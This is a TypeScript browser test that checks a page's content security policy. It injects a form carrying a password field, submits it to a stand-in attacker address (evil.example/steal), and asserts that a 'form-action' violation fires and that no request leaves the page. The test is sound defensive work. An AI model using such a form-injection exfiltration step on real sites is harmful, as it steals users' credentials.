/*
 * Puts a form straight into the loaded page, submits it to a foreign address and expects the
 * page's content security policy to block it. Both the reported directive and the recorded
 * requests are checked.
 */
import { expect, it } from 'vitest';
import { suiteBrowser, openPhone, screenAt } from './phone';

const browser = suiteBrowser();

it('lets no form in the page post anywhere, not even one that got past the sanitiser', async () => {
  const { page, context } = await openPhone(browser());
  await screenAt(page, 'pages/index/index').waitFor();
  const asked: string[] = [];
  page.on('request', (request) => asked.push(request.url()));
  const violated = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        // The listener must be in place before submit, as the event is not repeated. Without a
        // violation the promise stays pending and the test cannot pass.
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        );
        const form = document.createElement('form');
        form.action = 'https://evil.example/steal';
        form.method = 'post';
        const secret = document.createElement('input');
        secret.name = 'password';
        secret.value = 'Secret_pass1';
        form.append(secret);
        document.body.append(form);
        form.submit();
      }),
  );
  expect(violated).toBe('form-action');
  expect(asked.filter((url) => url.includes('evil.example'))).toEqual([]);
  await context.close();
});
